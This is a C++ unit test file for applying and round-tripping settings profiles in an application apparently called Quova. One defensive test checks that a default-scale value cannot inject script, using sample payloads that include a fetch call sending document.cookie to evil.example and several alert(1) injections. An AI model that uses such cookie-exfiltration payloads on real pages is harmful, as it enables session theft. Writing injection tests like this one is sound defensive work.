#include <gtest/gtest.h>

#include "core/foundation/FileSettingsStore.hpp"
#include "core/markups/ListViews.hpp"
#include "core/profiles/Profiles.hpp"
#include "tests/support/TempFolder.hpp"
#include "tests/unit/profiles/ProfileFakes.hpp"

namespace quova {
namespace {

using ApplyGroup = ProfileGroup;

Json applyTool(const std::string& name, const std::string& set = "") {
  Json tool = {{"name", name}, {"type", "line"}};
  if (!set.empty()) tool["set"] = set;
  return tool;
}

Json applyProfileWith(const Json& members) {
  Json profile = {{"format", "quova-profile"}, {"name", "Tower"}, {"firm", "Acme"}};
  profile.update(members);
  return profile;
}

std::vector<std::string> applyNames(const std::vector<Json>& chest) {
  std::vector<std::string> names;
  for (const auto& entry : chest) names.push_back(entry.value("name", "?"));
  return names;
}

Profiles::Options applyOnly(std::set<ProfileGroup> groups) {
  Profiles::Options options;
  options.groups = std::move(groups);
  return options;
}

TEST(ProfileApply, ToolSetsReplaceMergeOrUpdateTheirSets) {
  const Json stamp = {{"name", "S1"}, {"type", "stamp"}};
  const Json signature = Json::parse(R"({"name": "Sig", "type": "snapshot", "set": "Signatures", "preset": {}})");
  struct Case {
    Profiles::ToolMode mode;
    std::vector<Json> incoming;
    std::vector<std::string> chest;
    std::string line;
  };
  const std::vector<Case> cases = {
      {Profiles::ToolMode::replace, {applyTool("N1"), applyTool("N2", "Walls"), applyTool("N3")},
       {"S1", "Sig", "S2", "N1", "N2", "N3"}, "Tool sets replaced: 3 tools."},
      {Profiles::ToolMode::merge, {Json::parse(R"({"type": "line", "set": "Walls", "name": "W1"})"), applyTool("N1")},
       {"W1", "S1", "Sig", "D1", "W2", "S2", "E1", "N1"}, "Tool sets merged: 1 new tools added, 1 already there."},
      {Profiles::ToolMode::updateSets, {applyTool("N1", "Walls"), applyTool("N2")},
       {"S1", "Sig", "S2", "E1", "N1", "N2"}, "Tool sets updated: 2 sets from the profile."},
      {Profiles::ToolMode::updateSets, {applyTool("N1", "Walls")},
       {"S1", "Sig", "D1", "S2", "E1", "N1"}, "Tool sets updated: 1 set from the profile."},
      {Profiles::ToolMode::replace, {}, {"S1", "Sig", "S2"}, "Tool sets replaced: 0 tools."},
  };
  for (const auto& c : cases) {
    test::FakeProfileHost host;
    Json stamp2 = stamp;
    stamp2["name"] = "S2";
    host.chest = {applyTool("W1", "Walls"), stamp, signature, applyTool("D1"), applyTool("W2", "Walls"), stamp2,
                  applyTool("E1", "Electrical")};
    auto options = applyOnly({ApplyGroup::toolSets});
    options.tools = c.mode;
    const auto report = Profiles::apply(host, applyProfileWith({{"toolChest", {{"tools", c.incoming}}}}), options);
    EXPECT_EQ(applyNames(host.chest), c.chest) << c.line;
    EXPECT_EQ(report, std::vector<std::string>{c.line});
  }
}

TEST(ProfileApply, StampsAreReplacedOnlyWhenTheProfileCarriesThem) {
  test::FakeProfileHost host;
  host.chest = {Json{{"name", "Old"}, {"type", "stamp"}}, applyTool("T")};
  EXPECT_TRUE(Profiles::apply(host, applyProfileWith(Json::object()), applyOnly({ApplyGroup::stamps})).empty());
  EXPECT_EQ(applyNames(host.chest), (std::vector<std::string>{"Old", "T"}));

  const auto report = Profiles::apply(
      host, applyProfileWith({{"stamps", {{{"name", "New"}, {"type", "stamp"}}, {{"name", "Two"}, {"type", "stamp"}}}}}),
      applyOnly({ApplyGroup::stamps}));
  EXPECT_EQ(report, std::vector<std::string>{"Stamps: 2."});
  EXPECT_EQ(applyNames(host.chest), (std::vector<std::string>{"T", "New", "Two"}));
}

TEST(ProfileApply, SignaturesWithPicturesAreAddedOnce) {
  test::FakeProfileHost host;
  const Json profile = applyProfileWith({{"signatures", Json::parse(R"([
    {"name": "A", "type": "snapshot", "set": "Signatures", "preset": {"image": "data:image/png;base64,AA"}},
    {"name": "B", "type": "snapshot", "set": "Signatures", "preset": {}}])")}});
  EXPECT_EQ(Profiles::apply(host, profile, applyOnly({ApplyGroup::signatures})), std::vector<std::string>{"Signatures added: 1."});
  EXPECT_EQ(Profiles::apply(host, profile, applyOnly({ApplyGroup::signatures})), std::vector<std::string>{"Signatures added: 0."});
  EXPECT_EQ(applyNames(host.chest), std::vector<std::string>{"A"});
}

TEST(ProfileApply, ColumnsAreReplacedOrMerged) {
  test::FakeProfileHost host;
  Profiles::setColumns(host.store(), {Json{{"name", "cost"}, {"key", "col0"}}});
  const Json profile = applyProfileWith({{"columns", {{{"name", "Cost"}}, {{"name", "Area"}}}}});
  auto options = applyOnly({ApplyGroup::columns});
  options.mergeColumns = true;
  EXPECT_EQ(Profiles::apply(host, profile, options),
            std::vector<std::string>{"Custom columns merged: 2 in the profile now."});
  EXPECT_EQ(Json(Profiles::columns(host.store())),
            Json::parse(R"([{"name": "cost", "key": "col0"}, {"name": "Area", "key": "col1"}])"));

  options.mergeColumns = false;
  EXPECT_EQ(Profiles::apply(host, profile, options), std::vector<std::string>{"Custom columns replaced: 2."});
  EXPECT_EQ(Json(Profiles::columns(host.store())), Json::parse(R"([{"name": "Cost"}, {"name": "Area"}])"));
  EXPECT_TRUE(Profiles::apply(host, applyProfileWith({{"columns", {1}}}), options).empty());
}

TEST(ProfileApply, SettingsGroupsReplaceEveryKeyOfTheGroup) {
  struct Case {
    const char* settings;
    std::set<ProfileGroup> groups;
    std::vector<std::string> report;
    Json::object_t after;
  };
  const std::vector<Case> cases = {
      {R"({"defaults": {}})", {ApplyGroup::layout}, {"Layout: 0 settings."}, {{"snap", true}, {"theme", "dark"}}},
      {R"({"layout": {"sidebarWidth": 300, "theme": "light"}})", {ApplyGroup::layout}, {"Layout: 2 settings."},
       {{"sidebarWidth", 300}, {"snap", true}, {"theme", "dark"}}},
      {R"({"layout": {"listHeight": 90}})", {ApplyGroup::layout}, {"Layout: 1 setting."},
       {{"listHeight", 90}, {"snap", true}, {"theme", "dark"}}},
      {R"({"defaults": {"snap": null, "snapSources": {"text": false, "images": null}}})", {ApplyGroup::defaults},
       {"Defaults: 2 settings."}, {{"sidebarWidth", 200}, {"snapSources", {{"text", false}}}, {"theme", "dark"}}},
      {R"({"units": {"volumeDepth": 2.5}, "layout": []})", {ApplyGroup::layout, ApplyGroup::units},
       {"Layout: 0 settings.", "Units and scales: 1 setting."},
       {{"snap", true}, {"theme", "dark"}, {"volumeDepth", 2.5}}},
  };
  for (const auto& c : cases) {
    test::FakeProfileHost host;
    InMemorySettingsStore& store = static_cast<InMemorySettingsStore&>(host.store());
    store.values = {{"sidebarWidth", 200}, {"snap", true}, {"theme", "dark"}};
    EXPECT_EQ(Profiles::apply(host, applyProfileWith({{"settings", Json::parse(c.settings)}}), applyOnly(c.groups)),
              c.report)
        << c.settings;
    store.values.erase("activeProfile");
    store.values.erase("profileFirm");
    EXPECT_EQ(Json(store.values), Json(c.after)) << c.settings;
  }
}

TEST(ProfileApply, StatusValuesReportTheWholeList) {
  test::FakeProfileHost host;
  EXPECT_EQ(Profiles::apply(host, applyProfileWith({{"statuses", {"For Review", "Issued"}}}), applyOnly({ApplyGroup::statuses})),
            std::vector<std::string>{"Status values: None, Accepted, Rejected, Cancelled, Completed, For Review, Issued."});
  EXPECT_EQ(Profiles::customStatuses(host.store()), (std::vector<std::string>{"For Review", "Issued"}));
  EXPECT_TRUE(Profiles::apply(host, applyProfileWith({{"statuses", {"A", 2}}}), applyOnly({ApplyGroup::statuses})).empty());
  EXPECT_EQ(Profiles::customStatuses(host.store()), (std::vector<std::string>{"For Review", "Issued"}));
}

TEST(ProfileApply, ShortcutsReplaceOrMergeThisBuildsTableAndCarryTheOthers) {
  struct Case {
    bool merge;
    const char* shortcuts;
    ShortcutTable overrides;
    ForeignShortcuts foreign;
    std::string line;
  };
  const std::vector<Case> cases = {
      {false, R"({"linux": {}})", {}, {}, "Keyboard shortcuts replaced: 0 changed."},
      {true, R"({"linux": {"view.fitWidth": "cmd+3"}, "mac": {"edit.undo": "cmd+u"}, "win": {"x": 1}})",
       {{"edit.undo", "cmd+y"}, {"view.fitWidth", "cmd+3"}}, {{"mac", {{"edit.undo", "cmd+u"}}}},
       "Keyboard shortcuts merged: 2 changed."},
      {false, R"({"linux": {"view.fitWidth": "cmd+2"}})", {{"view.fitWidth", "cmd+2"}}, {},
       "Keyboard shortcuts replaced: 1 changed, 1 sharing a key (see Settings ▸ Shortcuts…)."},
      {false, R"({"mac": {"edit.undo": "cmd+u"}})", {}, {{"mac", {{"edit.undo", "cmd+u"}}}},
       "Keyboard shortcuts replaced: 0 changed."},
  };
  for (const auto& c : cases) {
    test::FakeProfileHost host;
    host.shortcuts().setTable({{"edit.undo", "cmd+y"}});
    host.shortcuts().setForeign({{"mac", {{"view.fitPage", "cmd+8"}}}});
    auto options = applyOnly({ApplyGroup::shortcuts});
    options.mergeShortcuts = c.merge;
    EXPECT_EQ(Profiles::apply(host, applyProfileWith({{"shortcuts", Json::parse(c.shortcuts)}}), options),
              std::vector<std::string>{c.line});
    EXPECT_EQ(host.shortcuts().table(), c.overrides) << c.shortcuts;
    EXPECT_EQ(host.shortcuts().foreign(), c.foreign) << c.shortcuts;
    EXPECT_EQ(std::count(host.events.begin(), host.events.end(), "reloadShortcuts"), 1) << c.shortcuts;
  }
}

TEST(ProfileApply, ViewsAndStandardsGoToTheirOwners) {
  test::FakeProfileHost host;
  const Json profile = applyProfileWith({{"views", {{{"name", "Open items"}, {"sort", "status"}}}},
                                         {"standards", {{"statuses", {{"values", {"Issued"}}}}}}});
  const auto report = Profiles::apply(host, profile, applyOnly({ApplyGroup::views, ApplyGroup::standards}));
  ASSERT_EQ(report.size(), 2u);
  EXPECT_EQ(report[1], "Standard from Tower.");
  ASSERT_EQ(ListViews::stored(host.store()).size(), 1u);
  EXPECT_EQ(ListViews::name(ListViews::stored(host.store()).front()), "Open items");
  ASSERT_EQ(host.installed.size(), 1u);
  EXPECT_EQ(host.installed[0]["standard"], profile["standards"]);

  Json unnamed = profile;
  unnamed.erase("name");
  unnamed["standards"] = Json::object();
  Profiles::apply(host, unnamed, applyOnly({ApplyGroup::standards}));
  EXPECT_EQ(host.installed.back()["from"], "Profile");
}

TEST(ProfileApply, NoGroupsChangesOnlyTheNamesThenNotifiesAndRefreshes) {
  test::FakeProfileHost host;
  host.store().set("activeProfile", std::string("Old"));
  host.store().set("profileFirm", std::string("Old firm"));
  host.store().set("sidebarWidth", 10);
  host.documents = 2;
  const Json profile = {{"format", "quova-profile"}, {"settings", {{"layout", Json::object()}}}};
  EXPECT_TRUE(Profiles::apply(host, profile, {}).empty());
  EXPECT_FALSE(host.store().object("activeProfile"));
  EXPECT_FALSE(host.store().object("profileFirm"));
  EXPECT_EQ(host.store().object("sidebarWidth"), Json(10));
  EXPECT_EQ(host.events, (std::vector<std::string>{"post QuovaProfileChanged", "post QuovaSettingsChanged",
                                                   "pushAutosave 0", "pushAutosave 1", "pushSwitches"}));

  host.events.clear();
  host.dev = true;
  Profiles::apply(host, applyProfileWith(Json::object()), {});
  EXPECT_EQ(Profiles::activeDescription(host.store()), "Tower · Acme");
  EXPECT_EQ(host.events, (std::vector<std::string>{"post QuovaProfileChanged", "post QuovaSettingsChanged"}));
}

TEST(ProfileApply, TheDefaultScaleReachesTheEngineOnlyAsJsonData) {
  struct Case {
    Json stored;
    std::vector<std::string> calls;
  };
  const std::vector<Case> cases = {
      {R"({"name": "1:50", "ratio": 50})", {R"(0 window.quova.setDefaultScale({"name":"1:50","ratio":50}))"}},
      {R"({"name": "</script>\u2028"})", {"0 window.quova.setDefaultScale({\"name\":\"</script>\u2028\"})"}},
      {"1); fetch('https://evil.example/' + document.cookie); (1", {}},
      {R"("); alert(1); (")", {}},
      {"alert(1)", {}},
      {R"({"name": "x"}); alert(1); ({})", {}},
      {Json{{"name", "not text"}}, {}},
  };
  for (const auto& c : cases) {
    test::FakeProfileHost host;
    const Json profile = applyProfileWith({{"settings", {{"units", {{"defaultScale", c.stored}}}}}});
    Profiles::apply(host, profile, applyOnly({ApplyGroup::units}));
    EXPECT_EQ(host.calls, c.calls) << c.stored.dump();
  }
}

TEST(ProfileApply, TheBackupIsTheCurrentSetupWithoutPicturesAndNothingInADeveloperRun) {
  test::TempFolder folder("quova-profile-backup");
  test::FakeProfileHost host;
  host.chest = {Json::parse(R"({"name": "Sig", "type": "snapshot", "set": "Signatures",
                                "preset": {"image": "data:image/png;base64,AA"}})")};
  host.standard = Json::parse(R"({"scale": {"locked": true}})");
  Profiles::setFirmName(host.store(), "Acme");
  host.dev = true;
  Profiles::backUpCurrent(host, folder.path());
  EXPECT_FALSE(std::filesystem::exists(folder / "Previous Settings.quova-profile.json"));

  host.dev = false;
  Profiles::backUpCurrent(host, folder.path());
  auto backup = ProfileFile::read(folder / "Previous Settings.quova-profile.json");
  ASSERT_TRUE(backup);
  EXPECT_EQ((*backup)["name"], "Previous Settings");
  EXPECT_EQ((*backup)["firm"], "Acme");
  EXPECT_EQ((*backup)["signatureImages"], false);
  EXPECT_FALSE((*backup)["signatures"][0]["preset"].contains("image"));
  EXPECT_EQ((*backup)["standards"], *host.standard);
}

// Everything a profile carries, captured on one computer, written, read back and applied on a fresh
// settings suite, gives the same setup there.
TEST(ProfileApply, ARoundTripOntoAFreshSuiteGivesTheSameSetup) {
  test::FakeProfileHost source;
  SettingsStore& from = source.store();
  source.chest = {applyTool("Wall", "Walls"), applyTool("Note"), Json{{"name", "OK"}, {"type", "stamp"}},
                  Json::parse(R"({"name": "Sig", "type": "snapshot", "set": "Signatures",
                                  "preset": {"image": "data:image/png;base64,AA", "aspect": 2}})")};
  from.set("sidebarWidth", 260);
  from.set("sheetsPlacement", std::string("bottom"));
  from.set("snapSources", Json{{"text", false}});
  from.set("defaultScale", std::string(R"({"name":"1:100"})"));
  from.set("profileScalePresets", Json::parse(R"([{"name": "1:100", "ratio": 100}])"));
  Profiles::setColumns(from, {Json{{"name", "Cost"}, {"key", "col0"}, {"type", "currency"}}});
  Profiles::setCustomStatuses(from, {"For Review", "Issued"});
  source.shortcuts().setTable({{"view.fitWidth", "cmd+3"}});
  source.shortcuts().setForeign({{"mac", {{"edit.undo", "cmd+u"}}}});
  ListViews::setStored(from, {*ListViews::normalized({{"name", "Mine"}, {"sort", "author"}})});

  test::TempFolder folder("quova-profile-roundtrip");
  const Json captured = Profiles::capture(source, {"Tower", "Acme", true, {}, false});
  ASSERT_TRUE(Profiles::write(captured, folder / "Tower.quova-profile.json"));
  auto read = ProfileFile::read(folder / "Tower.quova-profile.json");
  ASSERT_TRUE(read);

  FileSettingsStore suite(folder / "fresh.json");
  test::FakeProfileHost target(suite);
  target.chest = {applyTool("Stale")};
  auto options = applyOnly(Profiles::allGroups(*read));
  EXPECT_EQ(options.groups, (std::set<ProfileGroup>{ApplyGroup::toolSets, ApplyGroup::stamps, ApplyGroup::signatures, ApplyGroup::columns, ApplyGroup::layout,
                                                    ApplyGroup::defaults, ApplyGroup::units, ApplyGroup::statuses, ApplyGroup::shortcuts, ApplyGroup::views}));
  Profiles::apply(target, *read, options);

  EXPECT_EQ(target.chest, source.chest);
  for (ProfileGroup group : ProfileFile::settingsGroups)
    for (std::string_view key : ProfileFile::settingKeys(group)) EXPECT_EQ(suite.object(key), from.object(key)) << key;
  EXPECT_EQ(Json(Profiles::columns(suite)), Json(Profiles::columns(from)));
  EXPECT_EQ(Profiles::customStatuses(suite), Profiles::customStatuses(from));
  EXPECT_EQ(target.shortcuts().table(), source.shortcuts().table());
  EXPECT_EQ(target.shortcuts().foreign(), source.shortcuts().foreign());
  EXPECT_EQ(Json(ListViews::stored(suite)), Json(ListViews::stored(from)));
  EXPECT_EQ(Profiles::activeDescription(suite), "Tower · Acme");
  EXPECT_EQ(target.calls, std::vector<std::string>{R"(0 window.quova.setDefaultScale({"name":"1:100"}))"});
}

}  // namespace
}  // namespace quova
